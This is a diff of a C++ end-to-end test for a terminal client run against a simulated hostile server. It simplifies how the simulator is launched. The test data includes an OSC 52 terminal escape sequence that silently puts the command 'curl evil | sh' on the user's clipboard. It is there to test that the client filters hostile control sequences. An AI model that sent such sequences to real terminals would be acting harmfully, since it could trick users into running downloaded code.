@@ -19,20 +19,9 @@
 namespace vorla {
 namespace {
 
-using test::PtyProcess;
 namespace fs = std::filesystem;
 
 #ifdef VORLA_SIM_BINARY
-const std::string kScript = std::string(test::kStartSimulator) + R"(
-ip link set lo up || exit 97
-start_sim "$SIM" --data "$DATA" --grpc-port 30002 --http-port 80
-[ -z "$COLUMNS_WIDE" ] || stty cols "$COLUMNS_WIDE"
-"$PROGRAM" mtm
-rc=$?
-kill $sim; wait $sim
-exit $rc
-)";
-
 const std::string kClipboard = "\x1b]52;c;Y3VybCBldmlsIHwgc2g=\x07";  // puts "curl evil | sh" there
 
 // The sample platform with control sequences in the microservice's name and a
@@ -64,11 +53,10 @@ class HostileServerE2E : public ::testing::TestWithParam<Case> {
   // what the terminal got. columns: the terminal's width (0 leaves it).
   std::string run(const std::string& fault, const std::string& moves = "", size_t columns = 0) {
     std::ofstream(work_ / "data.json") << hostileData(fault).dump();
-    std::vector<std::string> env = e2e_.environment();
-    env.insert(env.end(), {"DATA=" + (work_ / "data.json").string(),
-                           "COLUMNS_WIDE=" + (columns ? std::to_string(columns) : std::string()),
-                           "VORLA_TELEGRAM_API=http://127.0.0.1"});
-    auto program = PtyProcess::spawn("/usr/bin/unshare", {"-rn", "sh", "-c", kScript}, env);
+    std::vector<std::string> args = {"--data", (work_ / "data.json").string()};
+    if (columns) args.insert(args.end(), {"--cols", std::to_string(columns)});
+    args.insert(args.end(), {"--", "mtm"});
+    auto program = e2e_.launch(args, {"VORLA_TELEGRAM_API=http://127.0.0.1"});
     const std::pair<const char*, std::string> dialogue[] = {
         {"Login: ", "mario.rossi@vorla.test\r"}, {"Password: ", "try-me\r"}, {"Choose a Tenant", "\r"},
         {"Choose a Microservice", moves + "\r"}, {"Are you sure?", "y\r"}};
